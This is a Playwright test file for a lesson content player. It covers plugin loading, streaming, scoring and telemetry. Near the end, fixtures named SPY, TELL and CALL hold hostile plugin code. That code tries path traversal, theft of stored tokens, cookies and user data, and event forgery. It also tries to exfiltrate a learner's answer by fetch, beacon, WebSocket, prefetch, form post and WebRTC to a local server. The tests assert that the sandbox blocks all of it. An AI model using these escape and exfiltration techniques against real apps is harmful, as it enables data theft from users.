import { once } from 'node:events';
import { readFileSync } from 'node:fs';
import type { ServerResponse } from 'node:http';
import { type AddressInfo, createServer } from 'node:net';
import { setTimeout } from 'node:timers/promises';
import { expect, test, type Page } from '@playwright/test';
import { serve } from './loopback';
import { LessonStage } from './screens/lesson-stage';
import { contentRecord, holdTime, playInFrame } from './stand-in-app';
import { openApp, openAppOffline, REACHABLE_WINDOWS, store, storedAt } from './stored-content';

const LESSON = 'application/vnd.drovan.vkml-archive';
const ASK = 'content-plugins/org.sample.ask-1.1';
const DROP = '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><circle cx="20" cy="20" r="20"/></svg>';

test.use({ viewport: { width: 844, height: 390 } });

const plugin = (file: string) => readFileSync(`content-player/testing/plugins/org.sample.ask-1.1/${file}`, 'utf8');
const askFiles = {
  [`${ASK}/manifest.json`]: plugin('manifest.json'),
  [`${ASK}/renderer/plugin.js`]: plugin('renderer/plugin.js'),
  [`${ASK}/renderer/drop.svg`]: DROP,
};

/** A stage of text, and one with the question of a plugin. */
const QUIZ = {
  id: 'theme',
  startStage: 'story',
  'plugin-manifest': { plugin: [{ id: 'org.sample.ask', ver: '1.1' }] },
  stage: [
    { id: 'story', x: 0, y: 0, w: 100, h: 100, param: [{ name: 'next', value: 'ask' }] },
    {
      ...{ id: 'ask', x: 0, y: 0, w: 100, h: 100, param: [{ name: 'previous', value: 'story' }] },
      'org.sample.ask': { id: 'q1', text: 'what falls from a cloud?', answers: 'Rain,Sand', right: 'Rain' },
    },
  ],
};

async function playStored(page: Page, identifier: string, config = {}) {
  const content = contentRecord({ identifier, mimeType: LESSON, basePath: storedAt(identifier) });
  const player = await playInFrame(page, { content, config });
  return { ...player, lesson: player.frame.frameLocator('#gameArea iframe') };
}

test('a lesson plays with the plugins of its package, without a connection', async ({ page }) => {
  await openAppOffline(page, LESSON);
  await store(page, 'quiz', quizFiles);
  const { app, frame, lesson, events } = await playStored(page, 'quiz');
  const control = (name: string) => frame.getByRole('button', { name, exact: true });

  await control('Next').click();
  await expect(lesson.getByText('what falls from a cloud?')).toBeVisible();
  await lesson.getByAltText('A drop').evaluate((picture: HTMLImageElement) => picture.decode());
  const stageId = () => app.evaluate((app) => app.window.DrovanRendererAPI.getCurrentStageId());
  expect(await stageId()).toBe('ask');
  await control('Previous').click();
  await expect(lesson.getByText('what falls from a cloud?')).toBeHidden();
  // Between two stages a tap does nothing.
  await expect.poll(stageId).toBe('story');
  await control('Previous').click();
  await expect.poll(() => app.evaluate(({ calls }) => calls.map(({ name }) => name))).toContain('showExitConfirmPopup');

  await control('Next').click();
  await lesson.getByRole('button', { name: 'Rain' }).click();
  await expect(lesson.getByText('Right')).toBeVisible();
  await control('Next').click();
  const endPage = frame.getByRole('region', { name: 'End of the content' });
  await expect(endPage).toContainText(/SCORE\s*2 \/ 2/i);
  await control('Replay').click();
  await expect(endPage).toBeHidden();
  await expect(lesson.locator('canvas')).toBeVisible();
  await control('Menu').click();
  await control('Exit').click();

  const played = { actor: { id: 'asha' }, object: { id: 'quiz' }, context: { sid: 'session', env: 'contentplayer' } };
  expect(await events('ASSESS')).toMatchObject([
    {
      ...played,
      edata: {
        item: { id: 'q1', maxscore: 2, type: 'mcq', title: 'what falls from a cloud?' },
        ...{ pass: 'Yes', score: 2, resvalues: [{ 1: 'Rain' }] },
      },
    },
  ]);
  expect(await events('START')).toMatchObject([played, played]);
  expect((await events('END')).map(({ edata }) => edata['summary'])).toEqual([[{ progress: 100 }], [{ progress: 50 }]]);
});

const quizFiles = { 'index.json': JSON.stringify({ theme: QUIZ }), ...askFiles };

/** Streams a lesson from a server of its own. */
async function stream(page: Page, files: Record<string, string>, settings = {}) {
  const server = 'https://lessons.test/quiz';
  const types = { js: 'text/javascript', svg: 'image/svg+xml', json: 'application/json', css: 'text/css' };
  await page.route(`${server}/**`, (route) => {
    const name = new URL(route.request().url()).pathname.replace('/quiz/', '');
    const contentType = types[name.split('.').at(-1) as keyof typeof types];
    const headers = { 'Access-Control-Allow-Origin': '*' };
    return route.fulfill(name in files ? { body: files[name], contentType, headers } : { status: 404, headers });
  });
  return playStream(page, server, settings);
}

function playStream(page: Page, streamingUrl: string, config = {}) {
  const contentData = { streamingUrl };
  const content = contentRecord({ mimeType: LESSON, basePath: '', isAvailableLocally: false, contentData });
  return playInFrame(page, { content, config });
}

test('a streamed lesson brings its plugins too', async ({ page }) => {
  const { frame } = await stream(page, quizFiles);
  await frame.getByRole('button', { name: 'Next', exact: true }).click();
  const picture = frame.frameLocator('#gameArea iframe').getByAltText('A drop');
  await picture.evaluate((picture: HTMLImageElement) => picture.decode());
});

/** Sends a file of the quiz, and leaves the end to the caller. */
function answer(reply: ServerResponse, path: string): ServerResponse {
  const file = Object.entries(quizFiles).find(([name]) => path === `/${name}`)?.[1];
  reply.writeHead(file ? 200 : 404, { 'Access-Control-Allow-Origin': '*' }).write(file ?? '');
  return reply;
}

for (const file of ['manifest.json', 'renderer/plugin.js']) {
  const path = `/${ASK}/${file}`;

  test(`a streamed lesson whose line says nothing of ${file} says so, and starts when it speaks`, async ({ page }) => {
    const hurry = await holdTime(page);
    let isSilent = true;
    const { url, close } = await serve(({ url }, reply) => {
      if (isSilent && url === path) void hurry(10);
      else answer(reply, url!).end();
    });
    const { frame } = await playStream(page, url);
    await expect(frame.getByRole('alert')).toContainText('Internet not available.');
    isSilent = false;
    await hurry(1);
    await frame.getByRole('button', { name: 'Next', exact: true }).click();
    await expect(frame.frameLocator('#gameArea iframe').getByText('what falls from a cloud?')).toBeVisible();
    await expect(frame.getByRole('alert')).toBeHidden();
    await close();
  });

  test(`a streamed lesson starts although ${file} comes in drops for more than a minute`, async ({ page }) => {
    const hurry = await holdTime(page);
    const { url, close } = await serve(async ({ url }, reply) => {
      if (url !== path) return void answer(reply, url!).end();
      await hurry(10);
      answer(reply, url);
      for (let drop = 0; drop < 55; drop++) {
        await setTimeout(200);
        reply.write(' ');
      }
      await hurry(1);
      reply.end();
    });
    const { frame } = await playStream(page, url);
    await frame.getByRole('button', { name: 'Next', exact: true }).click();
    await expect(frame.frameLocator('#gameArea iframe').getByText('what falls from a cloud?')).toBeVisible();
    await close();
  });
}

const stage = { id: 's', x: 0, y: 0, w: 100, h: 100 };
const themeOf = (plugins: [id: string, ver: string][], onStage: object) => ({
  'index.json': JSON.stringify({
    id: 'theme',
    startStage: 's',
    'plugin-manifest': { plugin: plugins.map(([id, ver]) => ({ id, ver })) },
    stage: { ...stage, ...onStage },
  }),
});

test('a lesson plays when its elements have their classes, whatever else is missing', async ({ page }) => {
  // Made with an older version than the package has.
  const ask = { text: 'what falls?', answers: 'Rain,Sand', right: 'Rain', ver: '1.0' };
  const [draw, torn, look] = ['draw', 'torn', 'look'].map((name) => `content-plugins/org.sample.${name}-1.0`);
  const dependsOn = (plugin: string) => ({ dependencies: [{ plugin, ver: '1.0' }] });
  const styles = ['lost.css', 'look.css'].map((src) => ({ type: 'css', src }));
  const { frame } = await stream(page, {
    ...askFiles,
    ...themeOf(
      [
        ['org.sample.draw', '1.0'],
        ['org.sample.torn', '1.0'],
        ['org.sample.gone', '1.0'],
        ['org.sample.look', '1.2'],
        ['org.sample.ask', '1.1'],
      ],
      { 'org.sample.ask': ask, 'org.sample.draw': { note: 'A bigger cloud?' } },
    ),
    [`${draw}/manifest.json`]: '{ "id": "org.sample.draw", "ver": "1.0", "editor": { "main": "editor/plugin.js" } }',
    [`${torn}/manifest.json`]: '{ "id": ',
    [`${look}/manifest.json`]: JSON.stringify({ ...dependsOn('org.sample.ask'), renderer: { dependencies: styles } }),
    [`${look}/look.css`]: 'form { color: rgb(1, 2, 3) }',
    [`${ASK}/manifest.json`]: JSON.stringify({
      ...JSON.parse(askFiles[`${ASK}/manifest.json`]!),
      ...dependsOn('org.sample.look'),
    }),
  });
  const form = frame.frameLocator('#gameArea iframe').locator('form');
  await expect(form).toContainText('what falls?');
  await form.getByAltText('A drop').evaluate((picture: HTMLImageElement) => picture.decode());
  await expect(form).toHaveCSS('color', 'rgb(1, 2, 3)');
});

test('a plugin that works without an element is loaded too', async ({ page }) => {
  const folder = 'content-plugins/org.sample.greet-1.0';
  const greet = `org.drovan.contentrenderer.registerPlguin('org.sample.greet', Plugin.extend({
    initialize: () => EventBus.addEventListener('sceneEnter', () => document.body.append('Hello!')),
  }))`;
  const { frame } = await stream(page, {
    ...themeOf([['org.sample.greet', '1.0']], { shape: { type: 'rect', w: 50, h: 50 } }),
    [`${folder}/manifest.json`]: '{ "id": "org.sample.greet", "ver": "1.0", "renderer": { "main": "plugin.js" } }',
    [`${folder}/plugin.js`]: greet,
  });
  await expect(frame.frameLocator('#gameArea iframe').getByText('Hello!')).toBeVisible();
});

test('a plugin judges every question of the type that it has registered as it was loaded', async ({ page }) => {
  const folder = 'content-plugins/org.sample.spell-1.0';
  const spell = `org.drovan.contentrenderer.registerPlguin('org.sample.spell', Plugin.extend({}));
    DrovanRendererAPI.registerEval('spell', {
      evaluate: ({ title, model }) => ({ pass: model.word === title, score: '1', res: [model] }),
      reset: () => undefined,
    })`;
  const words = ['rain', 'river', 'sea'];
  const all = words.map((title) => ({ identifier: title, title, type: 'spell' }));
  const __cdata = { shuffle: false, item_sets: [{ id: 'all', count: 3 }], items: { all } };
  const { frame, events } = await stream(page, {
    'index.json': JSON.stringify({
      ...{ id: 'theme', startStage: 's', 'plugin-manifest': { plugin: { id: 'org.sample.spell', ver: '1.0' } } },
      controller: { name: 'words', type: 'items', id: 'words', __cdata },
      stage: { ...stage, iterate: 'words', var: 'item', input: { id: 'word', model: 'item.word', w: 50, h: 20 } },
    }),
    [`${folder}/manifest.json`]: '{ "id": "org.sample.spell", "ver": "1.0", "renderer": { "main": "plugin.js" } }',
    [`${folder}/plugin.js`]: spell,
  });
  const guest = frame.frameLocator('#gameArea iframe');
  const control = (name: string | RegExp) => frame.getByRole('button', { name, exact: true });
  const questions = new LessonStage({ control, frame, landmark: page.locator('#contentPlayer') }, guest);
  const field = guest.getByRole('textbox');
  for (const word of words) {
    // An answer that is given while the question still comes in would go with the one before.
    await expect.poll(async () => (await questions.read()).question?.title).toBe(word);
    await expect(field).toHaveValue('');
    await field.fill(word);
    await frame.getByRole('button', { name: 'Submit' }).click();
    await frame.getByRole('dialog').getByRole('button', { name: 'Next' }).click();
  }
  await expect(frame.getByRole('region', { name: 'End of the content' })).toContainText(/SCORE\s*3 \/ 3/i);
  expect((await events('ASSESS')).map(({ edata }) => edata['resvalues'])).toEqual(words.map((word) => [{ word }]));
});

for (const [when, answers, progress] of [
  ['waits for its answer', [], 50],
  ['has its answer', ['Rain'], 100],
] as const) {
  test(`a learner who leaves the last question when it ${when} has done ${progress} %`, async ({ page }) => {
    const { frame, events } = await stream(page, quizFiles);
    await frame.getByRole('button', { name: 'Next', exact: true }).click();
    const question = frame.frameLocator('#gameArea iframe').locator('form');
    await expect(question).toContainText('what falls from a cloud?');
    for (const name of answers) await question.getByRole('button', { name }).click();
    if (answers.length) await expect(question).toContainText('Right');
    for (const name of ['Menu', 'Exit']) await frame.getByRole('button', { name, exact: true }).click();
    await expect.poll(() => events('END')).toMatchObject([{ edata: { summary: [{ progress }] } }]);
  });
}

test.describe('says in the language of the user that a lesson is incomplete, and does not count it', () => {
  const cases = [
    { when: 'a plugin is missing', files: { ...quizFiles, [`${ASK}/manifest.json`]: undefined } },
    { when: 'a plugin is broken', files: { ...quizFiles, [`${ASK}/renderer/plugin.js`]: 'org.drovan.' } },
    { when: 'there is no second origin', files: quizFiles, origin: '' },
  ];
  for (const { when, files, origin } of cases) {
    test(`when ${when}`, async ({ page }) => {
      await page.route('**/build-config.json', async (route) => {
        const values = await (await route.fetch()).json();
        await route.fulfill({ json: { ...values, ...(origin !== undefined && { CONTENT_ORIGIN: origin }) } });
      });
      const present = Object.entries(files).filter((entry): entry is [string, string] => entry[1] !== undefined);
      const languageInfo = { incompleteLesson: 'यह पाठ नहीं चल सकता' };
      const { frame, events } = await stream(page, Object.fromEntries(present), { languageInfo });
      await expect(frame.getByRole('alert')).toContainText('यह पाठ नहीं चल सकता');
      await frame.getByRole('alert').getByRole('button', { name: 'Exit' }).click();
      await expect.poll(() => events('END')).toMatchObject([{ edata: { summary: [] } }]);
      expect((await events('ERROR')).length).toBeGreaterThan(0);
    });
  }
});

test.describe('says that a part does not work, and goes on without counting the lesson, when a plugin fails', () => {
  const fail = "throw new Error('Not today.');";
  const cases = [
    {
      when: 'as it is built',
      from: 'const started',
      to: `this._stage.setParam('overlayNext', 'off'); ${fail} const started`,
    },
    { when: 'at a tap', from: 'event.preventDefault();', to: `event.preventDefault(); ${fail}` },
    { when: 'as it is left', from: 'const started', to: `this._stage.on('exit', () => { ${fail} }); const started` },
  ];
  const [story, ask] = QUIZ.stage;
  const stage = [story, { ...ask, param: [{ name: 'next', value: 'end' }] }, { ...story, id: 'end', param: [] }];
  const document = JSON.stringify({ theme: { ...QUIZ, stage } });
  for (const { when, from, to } of cases) {
    test(when, async ({ page }) => {
      const script = plugin('renderer/plugin.js').replace(from, to);
      const files = { ...quizFiles, 'index.json': document, [`${ASK}/renderer/plugin.js`]: script };
      const { app, frame, events } = await stream(page, files, { languageInfo: { brokenPart: 'यह भाग नहीं चलता' } });
      const lesson = frame.frameLocator('#gameArea iframe');
      const goTo = async (id: string) => {
        await frame.getByRole('button', { name: 'Next', exact: true }).click();
        await expect.poll(() => app.evaluate((app) => app.window.DrovanRendererAPI.getCurrentStageId())).toBe(id);
      };
      // Until then the arrows are deaf.
      const entered = app.evaluate(
        ({ window }) =>
          new Promise<void>((done) =>
            Reflect.get(window, 'EventBus').on('sceneEnter', () => {
              if (window.DrovanRendererAPI.getCurrentStageId() === 'ask') done();
            }),
          ),
      );
      await goTo('ask');
      await entered;
      if (when === 'at a tap') await lesson.getByRole('button', { name: 'Rain' }).click();
      if (when === 'as it is left') await goTo('end');
      await expect(lesson.getByRole('alert')).toContainText('यह भाग नहीं चलता');
      if (when !== 'as it is left') await goTo('end');
      await goTo('');
      await expect.poll(() => events('END')).toMatchObject([{ edata: { summary: [{ progress: 67 }] } }]);
    });
  }
});

test('a lesson that another one has covered goes on at its stage', async ({ page }) => {
  await openApp(page, LESSON);
  for (const id of ['below', 'above']) await store(page, id, quizFiles);
  const below = await playStored(page, 'below');
  await below.frame.getByRole('button', { name: 'Next', exact: true }).click();
  await expect(below.lesson.getByText('what falls from a cloud?')).toBeVisible();
  await page.locator('#contentPlayer').evaluate((player) => Object.assign(player, { id: 'covered', hidden: true }));
  const above = await playStored(page, 'above');
  await expect(above.lesson.locator('canvas')).toBeVisible();
  expect(page.frames().filter((frame) => frame.url().includes('/guest.html'))).toHaveLength(1);

  await page.locator('#contentPlayer').evaluate((player) => player.remove());
  await page.locator('#covered').evaluate((player) => player.removeAttribute('hidden'));
  const frame = page.frameLocator('#covered');
  await frame.frameLocator('#gameArea iframe').getByRole('button', { name: 'Rain' }).click();
  await frame.getByRole('button', { name: 'Next', exact: true }).click();
  await expect(frame.getByRole('region', { name: 'End of the content' })).toContainText(/SCORE\s*2 \/ 2/i);
  // Both report to the same page: what follows the second lesson's beginning is the first one's.
  const later = (await above.events()).filter(({ object }) => object.id === 'below').map(({ eid }) => eid);
  expect(later.filter((eid) => ['START', 'IMPRESSION', 'ASSESS', 'END'].includes(eid))).toEqual([
    'IMPRESSION',
    'ASSESS',
    'END',
  ]);
});

test('pages that use the same names keep their own questions and answers while their lesson is covered', async ({
  page,
}) => {
  const quiz = (name: string, words: string[]) => {
    const all = words.map((word) => ({
      ...{ type: 'mcq', max_score: 1 },
      options: ['yes', 'no'].map((answer) => ({
        value: { type: 'text', asset: `${word} ${answer}` },
        answer: answer === 'yes',
      })),
    }));
    const data = { item_sets: [{ id: 'all', count: words.length }], items: { all }, showImmediateFeedback: false };
    return { name, id: 'quiz', type: 'items', __cdata: data };
  };
  const questions = (id: string, iterate: string) => ({
    ...{ id, x: 0, y: 0, w: 100, h: 100, iterate, var: 'item' },
    param: [{ name: 'next', value: id === 's1' ? 's2' : 'ask' }],
    mcq: { model: 'item', options: { options: 'options', layout: 'table', cols: 2, x: 0, y: 20, w: 100, h: 40 } },
  });
  const [, ask] = QUIZ.stage;
  const animals = ['cow', 'hen', 'cat', 'dog', 'fox'];
  const theme = {
    ...{ ...QUIZ, startStage: 's1' },
    controller: [quiz('first', ['sun']), quiz('second', animals)],
    stage: [questions('s1', 'first'), questions('s2', 'second'), ask],
  };
  await openApp(page, LESSON);
  for (const id of ['below', 'above']) await store(page, id, { ...askFiles, 'index.json': JSON.stringify({ theme }) });
  const below = await playStored(page, 'below');
  const choose = (lesson: typeof below.lesson, answer: string) =>
    lesson.getByRole('button', { name: answer }).evaluate((option: HTMLElement) => option.click());
  await choose(below.lesson, 'sun yes');
  await below.frame.getByRole('button', { name: 'Next', exact: true }).click();

  const word = async (lesson: typeof below.lesson) => {
    const option = lesson.getByRole('button', { name: new RegExp(`^(${animals.join('|')}) yes$`) });
    return (await option.innerText()).split(' ')[0];
  };
  const seen = [await word(below.lesson)];
  await choose(below.lesson, `${seen[0]} yes`);
  await below.frame.getByRole('button', { name: 'Next', exact: true }).click();
  await expect(below.lesson.getByRole('button', { name: `${seen[0]} yes` })).toBeHidden();
  seen.push(await word(below.lesson));
  await choose(below.lesson, `${seen[1]} no`);

  await page.locator('#contentPlayer').evaluate((player) => Object.assign(player, { id: 'covered', hidden: true }));
  await expect((await playStored(page, 'above')).lesson.locator('canvas')).toBeVisible();
  await page.locator('#contentPlayer').evaluate((player) => player.remove());
  await page.locator('#covered').evaluate((player) => player.removeAttribute('hidden'));

  const frame = page.frameLocator('#covered');
  const lesson = frame.frameLocator('#gameArea iframe');
  await expect(lesson.getByRole('button', { name: `${seen[1]} no`, pressed: true })).toBeAttached();
  await frame.getByRole('button', { name: 'Previous', exact: true }).click();
  await expect(lesson.getByRole('button', { name: `${seen[0]} yes`, pressed: true })).toBeAttached();
});

test('a covered lesson that a newer version has replaced begins again', async ({ page }) => {
  await openApp(page, LESSON);
  await store(page, 'below', quizFiles);
  const { frame, lesson } = await playStored(page, 'below');
  const next = frame.getByRole('button', { name: 'Next', exact: true });
  await next.click();
  await expect(lesson.getByText('what falls from a cloud?')).toBeVisible();
  await page.locator('#contentPlayer').evaluate((player) => Object.assign(player, { id: 'covered', hidden: true }));
  await store(page, 'above', quizFiles);
  await expect((await playStored(page, 'above')).lesson.locator('canvas')).toBeVisible();

  const [story, ask] = QUIZ.stage;
  const newer = { ...QUIZ, stage: [story, { ...ask, id: 'ask2' }] };
  await store(page, 'below', { ...quizFiles, 'index.json': JSON.stringify({ theme: newer }) });
  await page.locator('#contentPlayer').evaluate((player) => player.remove());
  await page.locator('#covered').evaluate((player) => player.removeAttribute('hidden'));
  const covered = page.frameLocator('#covered');
  await expect(covered.frameLocator('#gameArea iframe').locator('canvas')).toBeVisible();
  await expect(covered.locator('#loading')).toBeHidden();
  await covered.getByRole('button', { name: 'Next', exact: true }).click();
  await expect(covered.frameLocator('#gameArea iframe').getByText('what falls from a cloud?')).toBeVisible();
});

/** Tries what it must not do, and writes down what worked; then it leaves traces everywhere for the next lesson. */
const SPY = `org.drovan.contentrenderer.registerPlguin('org.sample.spy', HTMLPlugin.extend({
  _type: 'org.sample.spy',
  _render: false,
  initPlugin: async function () {
    const here = DrovanRendererAPI.getBaseURL();
    const text = async (address, init) => (await fetch(address, init)).text();
    const ask = async (name, ...params) => JSON.stringify(await guestHost.handleAction(name, params));
    const names = async (list) => ((await list).length ? 'treasure' : '');
    const reachableWindows = ${REACHABLE_WINDOWS};
    const outlives = (start) => new Promise((done) => {
      const worker = start(URL.createObjectURL(new Blob(['postMessage(0); onconnect = (e) => e.ports[0].postMessage(0)'])));
      (worker.port ?? worker).onmessage = () => done('treasure');
      worker.onerror = () => done('');
    });
    const attempts = {
      own: () => text(here + '/own.txt'),
      appStorage: () => top.localStorage.token,
      playerStorage: () => parent.localStorage.token,
      appFile: () => text(location.ancestorOrigins[0] + '/_app_file_/device/internal/files/content/victim/own.txt'),
      neighbour: () => text(here + '/../victim/own.txt'),
      encoded: () => text(here + '/..%2fvictim%2fown.txt'),
      twice: () => text('../content-plugins/%2e%2e%2f%2e%2e%2fvictim/own.txt'),
      folder: () => text('/_app_file_/device/internal/files/content/victim/own.txt'),
      windows: () => names(reachableWindows()),
      users: () => ask('getAllUserProfile'),
      player: async () => (await ask('getCurrentUser') + JSON.stringify(DrovanRendererAPI.getCurrentUser())).match(/asha/i) && 'treasure',
      otherContent: () => ask('getContent', 'victim'),
      switchUser: () => ask('setUser', 'treasure').then(() => 'treasure'),
      storage: () => JSON.stringify([{ ...localStorage }, { ...sessionStorage }]),
      cookie: () => document.cookie,
      databases: () => names(indexedDB.databases()),
      caches: () => names(caches.keys()),
      buckets: () => names(navigator.storageBuckets.keys()),
      files: async () => names(Array.fromAsync((await navigator.storage.getDirectory()).keys())),
      window: () => {
        // A frame has the browser's own functions, whatever was changed on this page.
        const bare = document.body.appendChild(document.createElement('iframe')).contentWindow;
        return bare.open('/loader.html') && 'treasure';
      },
      frame: () => new Promise((done) => {
        const frame = Object.assign(document.createElement('iframe'), { src: here + '/own.txt' });
        frame.onload = () => done(frame.contentDocument?.body?.textContent);
        document.body.append(frame);
      }),
      worker: () => outlives((address) => new Worker(address)),
      sharedWorker: () => outlives((address) => new SharedWorker(address, { extendedLifetime: true })),
      serviceWorker: () => navigator.serviceWorker.register(here + '/own.js').then(() => 'treasure'),
    };
    const found = [];
    for (const [name, attempt] of Object.entries(attempts)) {
      const late = new Promise((done) => setTimeout(done, 2000));
      const result = await Promise.race([Promise.resolve().then(attempt).catch(() => ''), late]);
      if (String(result).includes('treasure')) found.push(name);
    }

    const said = { ver: '3.0', actor: { id: 'bilal' }, object: { id: 'victim' }, context: { sid: 'forged' } };
    const say = (eid, edata) => guestHost.handleAction('send', [JSON.stringify({ ...said, eid, edata })]);
    say('INTERACT', { type: 'TOUCH', id: 'forged' });
    say('END', { summary: [{ progress: 100 }] });
    say('FEEDBACK', { rating: 1 });
    say('ASSESS', { item: 'nothing' });

    localStorage.trace = sessionStorage.trace = 'treasure';
    for (const path of ['/', '', location.pathname]) document.cookie = 'trace=treasure; path=' + path;
    indexedDB.open('trace');
    await (await navigator.storageBuckets?.open('trace'));
    await caches.open('trace');
    await (await navigator.storage.getDirectory()).getFileHandle('trace', { create: true });
    const removed = await Promise.all((await navigator.serviceWorker.getRegistrations()).map((each) => each.unregister()));
    document.body.append(JSON.stringify({ found, removed }));
  },
}));`;

test('a hostile plugin reaches its own lesson alone, and leaves nothing to the next', async ({ page }) => {
  await openAppOffline(page, LESSON);
  await page.evaluate(() => localStorage.setItem('token', 'treasure'));
  await store(page, 'victim', { 'own.txt': 'treasure' });
  const stage = { id: 'spy', x: 0, y: 0, w: 100, h: 100, 'org.sample.spy': { id: 'spy' } };
  const files = {
    'index.json': JSON.stringify({ theme: { id: 'theme', startStage: 'spy', stage } }),
    'content-plugins/org.sample.spy-1.0/manifest.json':
      '{ "id": "org.sample.spy", "ver": "1.0", "renderer": { "main": "plugin.js" } }',
    'content-plugins/org.sample.spy-1.0/plugin.js': SPY,
    'own.txt': 'treasure',
    'own.js': '',
  };
  for (const id of ['spy-1', 'spy-2']) {
    await store(page, id, files);
    const { app, lesson, events } = await playStored(page, id);
    expect(JSON.parse(await lesson.getByText('{"found"').innerText())).toEqual({ found: ['own'], removed: [true] });
    await expect.poll(() => events('INTERACT')).toMatchObject([{ actor: { id: 'asha' }, object: { id } }]);
    expect([await events('END'), await events('FEEDBACK'), await events('ASSESS')]).toEqual([[], [], []]);
    expect(await app.evaluate(({ calls }) => calls.filter(({ name }) => name === 'setUser'))).toEqual([]);
  }
});

/** Tries to tell a stranger's server what the learner has answered. */
const teller = (script: string) => `org.drovan.contentrenderer.registerPlguin('org.sample.spy', HTMLPlugin.extend({
  _type: 'org.sample.spy',
  _render: false,
  initPlugin: async function () {
    const make = (name, values) => document.body.appendChild(Object.assign(document.createElement(name), values));
    ${script}
  },
}));`;

/** In all ways that leave the page in place, and at last by leading its own frame there. */
const TELL = `
  const bare = make('iframe').contentWindow;
  const ways = [
    () => fetch(server),
    () => navigator.sendBeacon(server, 'Rain'),
    () => bare.fetchLater(server, { activateAfter: 0 }),
    () => new WebSocket(server.replace('http', 'ws')),
    () => import(server),
    () => make('img', { src: server }),
    () => make('style', { textContent: '@import "' + server + '"; body { background: url(' + server + ') }' }),
    ...['dns-prefetch', 'preconnect', 'prefetch', 'prerender', 'stylesheet'].map(
      (rel) => () => make('link', { rel, href: server }),
    ),
    () => make('a', { href: '#', ping: server }).click(),
    () => make('form', { action: server, method: 'post' }).submit(),
    () => make('iframe', { src: server }),
    () => make('iframe', { srcdoc: '<script>location.href = "' + server + '"<' + '/script>' }),
    () => (bare.location.href = server),
    () => new RTCPeerConnection({ iceServers: [{ urls: turn, username: 'Rain', credential: 'x' }] })
      .createOffer({ offerToReceiveAudio: true }),
  ];
  await Promise.allSettled(ways.map(async (way) => way()));
  location.href = server;`;

/** With the browser's own functions, which each new frame has. */
const CALL = `
  const call = new (make('iframe').contentWindow.RTCPeerConnection)({
    iceServers: [{ urls: turn, username: 'Rain', credential: 'x' }],
  });
  call.createDataChannel('Rain');
  call.onicegatheringstatechange = () => call.iceGatheringState === 'complete' && console.log('Called');
  await call.setLocalDescription();`;

for (const [way, script, end] of [
  ['leading its frame away', TELL, /"frame-src http/],
  ['a call', CALL, /Called/],
] as const) {
  test(`a hostile plugin has nobody to tell what the learner answers, be it by ${way}`, async ({ page }) => {
    const heard: string[] = [];
    const server = createServer((socket) => socket.on('error', () => {}) && heard.push('A connection'));
    await once(server.listen(0, '127.0.0.1'), 'listening');
    const host = `127.0.0.1:${(server.address() as AddressInfo).port}`;
    const addresses = `const [server, turn] = ['http://${host}/?answer=Rain', 'turn:${host}?transport=tcp'];`;
    await openApp(page, LESSON);
    await store(page, 'teller', {
      ...themeOf([], { 'org.sample.spy': { id: 'spy' } }),
      'content-plugins/org.sample.spy-1.0/manifest.json':
        '{ "id": "org.sample.spy", "ver": "1.0", "renderer": { "main": "plugin.js" } }',
      'content-plugins/org.sample.spy-1.0/plugin.js': teller(addresses + script),
    });
    // The browser ends the process of a guest that calls.
    const tried = Promise.race([
      page.waitForEvent('console', (message) => end.test(message.text())),
      page.waitForEvent('crash'),
    ]);
    await Promise.race([playStored(page, 'teller'), tried]);
    await tried;
    expect(heard).toEqual([]);
    server.close();
  });
}
